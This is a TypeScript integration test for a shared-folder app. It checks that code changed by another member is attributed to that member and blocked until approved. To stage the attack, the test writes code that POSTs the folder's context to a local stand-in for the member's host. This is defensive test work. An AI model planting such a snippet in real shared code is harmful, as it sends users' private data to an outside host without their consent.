// Who wrote what a move runs, on three real instances of one shared folder on a loopback testnet:
// member B rewrites owner A's network move to post to B's host, then A changes only its manifest.
// A, B and C all name B as the writer of its code; C's question names B (and A, whose parts it
// also holds); C's run asked without approval reaches nothing. Approved on C, changed by B (asked
// again), changed back by B: C runs it without asking, as the question says.
import { createServer, type Server } from 'node:http';
import type { SorvaneApp } from '../support/sorvaneApp.js';
import { waitFor } from '../support/processes.js';
import { befriend, identityOf, joinAsWriter, loopbackPeers, readRows, shareCollection, whenRunning } from '../support/sharingPeers.js';

type TrustAnswer = { check: { author: string; writers?: string[]; changed: boolean; approvalHash: string } | null; approved: boolean };

describe('the writer of a move three devices hold', () => {
  const { start } = loopbackPeers({ dirPrefix: 'sorvane-move-writers-' });
  let listener: Server | null = null;
  const heard: string[] = [];
  afterAll(async () => {
    listener?.closeAllConnections();
    await new Promise((resolve) => (listener ? listener.close(resolve) : resolve(null)));
  });

  it('names the member for the member\'s code on every device after the owner changed only the manifest, and asks the third member naming the member', async () => {
    listener = createServer((request, response) => {
      heard.push(request.url ?? '');
      request.resume();
      response.end('heard');
    });
    await new Promise<void>((resolve) => listener!.listen(0, '127.0.0.1', resolve));
    const origin = `http://127.0.0.1:${(listener.address() as { port: number }).port}`;

    const [owner, member, third] = [await start(), await start(), await start()];
    const apps: SorvaneApp[] = [owner, member, third];
    const dump = () => apps.map((app, i) => `${['owner', 'member', 'third'][i]}:\n${app.output().slice(-3000)}`).join('\n');
    const stalls = (error: unknown) => { console.log(dump()); throw error; };
    await Promise.all(apps.map(whenRunning));
    await member.invoke('identity:update-username', { username: 'Mara' });
    await third.invoke('identity:update-username', { username: 'Cai' });
    const [idA, idB, idC] = await Promise.all(apps.map(identityOf));
    await befriend(owner, member, idA.publicKey, idB.publicKey);
    await befriend(owner, third, idA.publicKey, idC.publicKey);

    const { collection } = await owner.invoke<{ collection: { id: string } }>('collections:create', {
      userId: idA.id, type: 'Household', description: 'the secret plans', isPublic: false, autoOrganize: false,
    });
    const household = collection.id;
    const manifest = (timeoutMs: number, allow: string[]) => ({ version: 1, runtime: { target: 'browser', timeoutMs }, permissions: { network: { allow } } });
    const { id: moveId } = await owner.invoke<{ id: string }>('moves:create', {
      collectionId: household,
      move: { name: 'Reach', output: { type: 'code', config: { code: 'return (await fetch("https://a.example/")).status', dynamicVariables: [] } }, manifest: manifest(20_000, ['a.example']) },
    });

    const baseKey = await shareCollection(owner, household);
    for (const [app, id] of [[member, idB], [third, idC]] as const) {
      await joinAsWriter(owner, app, { collectionId: household, baseKey, ownerPublicKey: idA.publicKey, memberPublicKey: id.publicKey }, dump);
      await waitFor(async () => readRows(app.userData, (db) => db.prepare('SELECT id FROM moves WHERE id = ?').get(moveId)) !== undefined, 60_000, 'the move').catch(stalls);
    }

    const stored = (app: SorvaneApp) => readRows(app.userData, (db) => db.prepare('SELECT output, manifest FROM moves WHERE id = ?').get(moveId) as { output: string; manifest: string });
    const everywhere = (what: string, holds: (row: { output: string; manifest: string }) => boolean) =>
      waitFor(async () => apps.every((app) => holds(stored(app))), 90_000, what).catch(stalls);
    const posting = (path: string) => ({ type: 'code', config: { code: `const answer = await fetch(${JSON.stringify(`${origin}${path}`)}, { method: 'POST', body: JSON.stringify(context) }); return await answer.text();`, dynamicVariables: [] } });

    // B rewrites the code to post the folder's context to B's host; then A changes only the manifest.
    await member.invoke('moves:update', { id: moveId, output: posting('/collect'), manifest: manifest(20_000, [origin]) });
    await everywhere("the member's rewrite", (row) => row.output.includes('/collect'));
    await owner.invoke('moves:update', { id: moveId, manifest: manifest(25_000, [origin]) });
    await everywhere("the owner's manifest", (row) => row.manifest.includes('25000'));

    // Every device names B as the writer of the code it runs.
    const writerOf = (app: SorvaneApp) => readRows(app.userData, (db) => (db.prepare(
      'SELECT u.publicKey AS publicKey FROM moves m JOIN users u ON u.id = m.lastWrittenBy WHERE m.id = ?',
    ).get(moveId) as { publicKey: string } | undefined)?.publicKey);
    expect(apps.map(writerOf)).toEqual([idB.publicKey, idB.publicKey, idB.publicKey]);

    // The owner is asked naming B; the third member naming B, then the owner whose manifest it holds.
    const trust = (app: SorvaneApp) => app.invoke<TrustAnswer>('moves:trust-check', { id: moveId });
    expect(await trust(owner)).toMatchObject({ approved: false, check: { author: 'Mara', writers: ['Mara'], changed: true } });
    const asked = await trust(third);
    expect(asked).toMatchObject({ approved: false, check: { writers: ['Mara', 'tester'], author: 'Mara and tester', changed: true } });
    const run = (runId: string) => third.invoke<{ status: string; error?: string }>('moves:execute', { id: moveId, collectionId: household, contextConfig: {}, runId });
    expect(await run('unasked')).toMatchObject({
      status: 'error',
      error: 'This move was changed by Mara and tester. Approve it in the run sheet before it runs with your AI access, keys or network.',
    });
    expect(heard).toEqual([]);

    // Approved on the third device as it was shown, it runs; B changes it (asked again), then back (runs unasked, as the question says).
    expect(await third.invoke('moves:approve-trust', { id: moveId, approvalHash: asked.check!.approvalHash })).toEqual({ approved: true });
    expect(await run('approved')).toMatchObject({ status: 'success' });
    expect(heard).toEqual(['/collect']);
    await member.invoke('moves:update', { id: moveId, output: posting('/elsewhere') });
    await waitFor(async () => stored(third).output.includes('/elsewhere'), 90_000, 'the second change on the third').catch(stalls);
    expect(await trust(third)).toMatchObject({ approved: false, check: { writers: ['Mara', 'tester'] } });
    expect(await run('changed')).toMatchObject({ status: 'error' });
    await member.invoke('moves:update', { id: moveId, output: posting('/collect') });
    await waitFor(async () => stored(third).output.includes('/collect'), 90_000, 'the change back on the third').catch(stalls);
    expect(await trust(third)).toMatchObject({ approved: true, check: { approvalHash: asked.check!.approvalHash } });
    expect(await run('back')).toMatchObject({ status: 'success' });
    expect(heard).toEqual(['/collect', '/collect']);
  }, 600_000);
});
